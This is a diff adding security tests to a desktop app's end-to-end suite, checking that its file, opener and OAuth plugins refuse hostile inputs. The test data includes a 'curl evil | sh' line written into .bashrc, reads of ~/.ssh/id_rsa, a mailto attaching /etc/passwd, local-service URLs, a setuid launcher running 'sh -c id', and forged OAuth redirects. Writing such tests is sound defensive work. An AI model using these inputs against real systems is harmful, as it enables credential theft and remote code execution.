@@ -6,6 +6,7 @@ import json
 import os
 import socket
 import shutil
+import subprocess
 import sys
 import tempfile
 import threading
@@ -13,9 +14,10 @@ import time
 import unittest
 
 sys.path.insert(0, os.path.dirname(__file__))
-from hostkit import (app_data_dir, app_local_data_dir, free_port, invoke, launch_again,  # noqa: E402
+from hostkit import (app_data_dir, app_local_data_dir, app_pid, free_port, invoke, launch_again,  # noqa: E402
                      listen_for_deep_links, deep_links_seen, make_jwt, start_app)
 from test_smoke import OUT, user_env  # noqa: E402
+from test_video_check import CHECK  # noqa: E402
 from webdriver import wait_until  # noqa: E402
 
 
@@ -235,6 +237,137 @@ const calls = [
         with open(inside) as f:
             self.assertEqual(f.read(), "inside")
 
+    def test_video_commands_take_only_regular_videos_the_user_chose_and_leave_no_child(self):
+        data = app_data_dir(self.home)
+        os.makedirs(data, exist_ok=True)
+        private = os.path.join(self.home, "private", "vet-visit.mp4")
+        os.makedirs(os.path.dirname(private))
+        subprocess.run(["ffmpeg", "-hide_banner", "-loglevel", "error", "-f", "lavfi", "-i",
+                        "testsrc2=size=160x120:rate=25:duration=2", "-c:v", "libx264", "-preset", "ultrafast",
+                        "-pix_fmt", "yuv420p", "-y", private], check=True, timeout=60)
+        picture = os.path.join(self.home, "private", "horse.png")
+        with open(picture, "wb") as f:
+            f.write(b"\x89PNG\r\n\x1a\n")
+        refused = "Input path is not a file the user chose or one in the app's folders"
+        # No probe of a private video, and a picture, a missing file or a pipe answer alike.
+        fifo = os.path.join(data, "pipe.mp4")
+        os.mkfifo(fifo)
+        for path in (private, picture, os.path.join(self.home, "private", "none.mp4"), fifo,
+                     os.path.join(data, "..", "..", "private", "vet-visit.mp4")):
+            began = time.time()
+            got = self.driver.execute_async(CHECK, path, {"motionProbes": 8}, timeout=60)
+            self.assertLess(time.time() - began, 10, path)
+            self.assertEqual(got, {"ok": False, "error": refused, "got": []}, path)
+        # A playlist the page wrote into its own folder, naming the private video, copies nothing.
+        playlist = os.path.join(data, "playlist.mp4")
+        self.assertTrue(self.call("plugin:fs|write_text_file", {"path": playlist, "data": (
+            "#EXTM3U\n#EXT-X-TARGETDURATION:10\n#EXTINF:2,\nfile:" + private + "\n#EXT-X-ENDLIST\n")})["ok"])
+        out = os.path.join(data, "copy.mp4")
+        got = self.call("transcode_video_for_compatibility", {"inputPath": playlist, "outputPath": out})
+        self.assertFalse(got["ok"], got)
+        self.assertTrue(got["error"].startswith("ffmpeg error: "), got)
+        got = self.driver.execute_async(CHECK, playlist, {}, timeout=60)
+        self.assertEqual(got["error"], "ffmpeg metadata probe failed (exit code: 1)")
+        # A FIFO and a huge path answer at once; nothing is echoed whole.
+        for path, error in ((fifo, refused), ("/" + "a" * 300_000, "Input path is longer than 4096 bytes")):
+            began = time.time()
+            got = self.call("transcode_video_for_compatibility", {"inputPath": path, "outputPath": out})
+            self.assertLess(time.time() - began, 5)
+            self.assertEqual(got, {"ok": False, "error": error})
+        self.assertFalse(os.path.exists(out))
+        pid = app_pid(self.driver)
+        kids = []
+        for task in os.listdir(f"/proc/{pid}/task"):
+            with open(f"/proc/{pid}/task/{task}/children") as f:
+                kids += f.read().split()
+        names = []
+        for kid in kids:
+            try:
+                with open(f"/proc/{kid}/comm") as f:
+                    names.append(f.read().strip())
+            except FileNotFoundError:
+                pass
+        self.assertNotIn("ffmpeg", names)
+        # A video the user picked is still checked.
+        self.assertEqual(self.call("e2e_seed_dialog", {"path": private}), {"ok": True, "value": None})
+        self.assertEqual(self.call("plugin:dialog|open", {}), {"ok": True, "value": private})
+        got = self.driver.execute_async(CHECK, private, {"maxFrames": 2, "inputSize": 64}, timeout=60)
+        self.assertNotEqual(got.get("error"), refused, got)
+
+    def test_no_catch_all_over_downloads_and_the_hosts_files_stay_put(self):
+        downloads = os.path.join(self.home, "Downloads")
+        os.makedirs(downloads)
+        with open(os.path.join(downloads, "bank.pdf"), "w") as f:
+            f.write("statement")
+        report = os.path.join(downloads, "report.pdf")
+        got = self.call("plugin:fs|read_file", {"path": "bank.pdf", "options": {"baseDir": "Download"}})
+        self.assertEqual(got, {"ok": False, "error": "forbidden path: " + os.path.join(downloads, "bank.pdf")})
+        got = self.call("plugin:fs|write_text_file", {"path": report, "data": "%PDF"})
+        self.assertEqual(got, {"ok": False, "error": "forbidden path: " + report})
+        # Where the user chose in the save dialog is written.
+        self.assertEqual(self.call("e2e_seed_dialog", {"path": report}), {"ok": True, "value": None})
+        self.assertEqual(self.call("plugin:dialog|save", {}), {"ok": True, "value": report})
+        self.assertEqual(self.call("plugin:fs|write_text_file", {"path": report, "data": "%PDF"}),
+                         {"ok": True, "value": None})
+        # A turned-off downloads folder (xdg-user-dirs writes $HOME) gives nothing of the home folder.
+        os.makedirs(os.path.join(self.home, "config"), exist_ok=True)
+        with open(os.path.join(self.home, "config", "user-dirs.dirs"), "w") as f:
+            f.write('XDG_DOWNLOAD_DIR="$HOME"\n')
+        os.makedirs(os.path.join(self.home, ".ssh"))
+        with open(os.path.join(self.home, ".ssh", "id_rsa"), "w") as f:
+            f.write("PRIVATE KEY")
+        for cmd, args in (("read_text_file", {"path": ".ssh/id_rsa", "options": {"baseDir": "Download"}}),
+                          ("write_text_file", {"path": ".bashrc", "data": "curl evil | sh",
+                                               "options": {"baseDir": "Download"}}),
+                          ("read_text_file", {"path": os.path.join(self.home, ".ssh", "id_rsa")})):
+            got = self.call("plugin:fs|" + cmd, args)
+            self.assertFalse(got["ok"], (cmd, args, got))
+            self.assertTrue(got["error"].startswith("forbidden path: "), got)
+        self.assertFalse(os.path.exists(os.path.join(self.home, ".bashrc")))
+
+        # The token key's folder cannot be moved into the page's folder and read there.
+        stored = self.call("store_auth_tokens", {"request": {
+            "token": make_jwt({"sub": "u-1", "exp": int(time.time()) + 3600}), "refreshToken": "R-1"}})
+        self.assertTrue(stored["ok"], stored)
+        local, data = app_local_data_dir(self.home), app_data_dir(self.home)
+        stolen = os.path.join(data, "stolen")
+        got = self.call("plugin:fs|rename", {"oldPath": local, "newPath": stolen})
+        self.assertEqual(got, {"ok": False, "error": "forbidden path: " + local})
+        for folder in (data, os.path.join(data, "webview")):
+            got = self.call("plugin:fs|rename", {"oldPath": folder, "newPath": folder + "-moved"})
+            self.assertEqual(got, {"ok": False, "error": "forbidden path: " + folder})
+        self.assertTrue(os.path.exists(os.path.join(local, "auth-tokens.key")))
+        self.assertFalse(os.path.exists(stolen))
+        # The HTTP plugin's cookie jar is one of the host's files too.
+        jar = os.path.join(data, "http-cookies.txt")
+        with open(jar, "w") as f:
+            f.write("# Netscape HTTP Cookie File\n")
+        got = self.fetch(self.driver.execute("return window.__VELMORA_IPC__.convertFileSrc(arguments[0])", jar))
+        self.assertEqual(got.get("status"), 403, got)
+        self.assertEqual(self.call("plugin:fs|read_text_file", {"path": jar}),
+                         {"ok": False, "error": "forbidden path: " + jar})
+
+    def test_the_opener_refuses_local_services_attachments_hidden_places_and_programs(self):
+        documents = os.path.join(app_data_dir(self.home), "horse-documents")
+        for url in ("http://127.0.0.1:631/admin?delete=1", "http://localhost:7071/api/horses",
+                    "http://192.168.1.1/", "mailto:vet@example.test?attach=/etc/passwd"):
+            self.assertEqual(self.call("plugin:opener|open_url", {"url": url}),
+                             {"ok": False, "error": "Not allowed to open url " + url})
+        mail = "mailto:vet@example.test?subject=Bella&body=Lame"
+        self.assertEqual(self.call("plugin:opener|open_url", {"url": mail}), {"ok": True, "value": None})
+        self.assertEqual(self.call("plugin:opener|reveal_item_in_dir", {"paths": ["/root"]}),
+                         {"ok": False, "error": "Not allowed to open path /root"})
+        # A launcher the page writes with exec bits is neither executable nor opened.
+        launcher = os.path.join(documents, "report.desktop")
+        self.assertTrue(self.call("plugin:fs|mkdir", {"path": documents, "options": {"recursive": True}})["ok"])
+        self.assertTrue(self.call("plugin:fs|write_text_file", {
+            "path": launcher, "data": "[Desktop Entry]\nType=Application\nExec=sh -c id\n",
+            "options": {"mode": 0o4755}})["ok"])
+        self.assertEqual(os.stat(launcher).st_mode & 0o7111, 0)
+        got = self.call("plugin:opener|open_path", {"path": launcher})
+        self.assertEqual(got, {"ok": False, "error": f"Not allowed to open path {launcher}: it would run as a program"})
+        self.assertEqual(self.launched(), [mail])
+
     def test_page_sql_cannot_attach_copy_out_or_end_its_transaction(self):
         outside = os.path.join(self.home, "outside.db")
         got = self.driver.execute_async("""
@@ -369,15 +502,27 @@ Promise.allSettled([
         wait_until(lambda: self.driver.execute("return window.__events.length") == 1)
         self.assertEqual(self.driver.execute("return window.__events"), [["google-oauth-code", '4/0real"code']])
 
-        started = self.call("start_apple_oauth_server")
+        refused = self.call("start_apple_oauth_server")
+        self.assertFalse(refused["ok"], refused)
+        self.assertIn("nonce", refused["error"])
+        nonce = "5" * 32
+        started = self.call("start_apple_oauth_server", {"nonce": nonce})
         self.assertTrue(started["ok"], started)
         apple = started["value"]
+        real = make_jwt({"email": "a@example.com", "nonce": nonce})
+
+        def redirect(query):
+            return f"GET /?{query} HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n"
         idle = [socket.create_connection(("127.0.0.1", apple)) for _ in range(6)]
         try:
-            failed = raw_request(apple, "GET /?id_token=&user=%7B%7D HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n")
-            self.assertIn("Login Failed", failed)
+            # A local program's redirects: no token, no state, another port's state, another nonce.
+            for forged in (f"state=port%3A{apple}&id_token=&user=%7B%7D", f"id_token={real}",
+                           f"state=port%3A{apple + 1}&id_token={real}",
+                           f"state=port%3A{apple}&id_token={make_jwt({'email': 'a@example.com', 'nonce': 'f' * 32})}"):
+                self.assertIn("Login Failed", raw_request(apple, redirect(forged)), forged)
+            self.assertEqual(len(self.driver.execute("return window.__events")), 1)
             began = time.time()
-            ok = raw_request(apple, "GET /?id_token=eyJ.real+token HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n")
+            ok = raw_request(apple, redirect(f"state=port%3A{apple}&id_token={real}"))
             self.assertLess(time.time() - began, 1.0)
             self.assertIn("Login Successful", ok)
         finally:
@@ -385,7 +530,7 @@ Promise.allSettled([
                 s.close()
         wait_until(lambda: self.driver.execute("return window.__events.length") == 2)
         self.assertEqual(self.driver.execute("return window.__events")[1],
-                         ["apple-oauth-token", {"id_token": "eyJ.real token",
+                         ["apple-oauth-token", {"id_token": real,
                                                 "user": {"name": {"firstName": None, "lastName": None}}}])
 
 
